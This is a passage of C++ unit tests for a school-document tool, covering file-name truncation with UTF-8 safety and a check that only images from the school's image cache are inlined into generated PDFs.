      {std::string(177, 'x') + ".pdf", std::string(115, 'x') + "_" + std::string(60, 'x') + ".pdf"},
      {names + kind_and_date + ".pdf", std::string(115, 'N') + "_" + names.substr(170 - 16) + kind_and_date + ".pdf"},
      {std::string(200, 'y'), std::string(119, 'y') + "_" + std::string(60, 'y')},
  };
  for (const auto& c : cases) EXPECT_EQ(documents::fit_file_name(c.name), c.expected) << c.name;
  // A two-byte letter on either cut is left out whole, never halved.
  const std::string fitted = documents::fit_file_name(diacritics + ".pdf");
  EXPECT_LE(fitted.size(), documents::kLongestOutputName);
  EXPECT_TRUE(is_valid_utf8(fitted));
  // The 4 is the length of ".pdf".
  EXPECT_EQ(fitted.substr(fitted.size() - kind_and_date.size() - 4), kind_and_date + ".pdf");
}

// A document made again from its snapshot gets the school's cached images, as
// the first one did; an image from outside the cache is never inlined.
TEST_F(FileCommands, ConvertedHtmlGetsTheSchoolImagesFromTheImageCacheOnly) {
  const fs::path stamp = data_dir / "image_cache" / "sch" / "stamp.png";
  fs::create_directories(stamp.parent_path());
  fs::copy_file(fs::path(SARVELIN_SOURCE_DIR) / "templates" / "demo" / "stamp.png", stamp);
  // The same picture as the stamp, so the logo can differ from it only in where it lies.
  write(root / "logo.png", read(stamp));
  const std::string html = "<div>{{school.logo_img}}</div><div>{{school.stamp_img}}</div><p>Semnat</p>";
  // The signature is given as null, which must be accepted as having no image.
  const Json images = {{"logo_path", (root / "logo.png").string()}, {"stamp_path", stamp.string()},
                       {"director_signature_path", nullptr}};
  const std::string out = call(documents::generate_pdf_from_html, {{"htmlContent", html},
                                                                     {"templateFilename", "contract-scolarizare.html"},
                                                                     {"outputFilename", "r.pdf"},
                                                                     {"schoolImages", images}});
  const auto listed = platform::run_process({"pdfimages", "-list", out});
  // Reads the rows of the list pdfimages prints: page, number, type, width, height. Groups 2 and 3
  // are the width and height. Only the type "image" matches, so a transparency mask, which is
  // listed as smask, is not counted as a second picture.
  const std::regex picture(R"((^|\n)\s*\d+\s+\d+\s+image\s+(\d+)\s+(\d+))");
  std::vector<std::string> sizes;
  for (auto it = std::sregex_iterator(listed.stdout_text.begin(), listed.stdout_text.end(), picture);
       it != std::sregex_iterator(); ++it)
    sizes.push_back((*it)[2].str() + "x" + (*it)[3].str());
  // The demo stamp (160 × 160) alone: the logo lay outside the cache.
  EXPECT_EQ(sizes, std::vector<std::string>{"160x160"}) << listed.stdout_text;
}
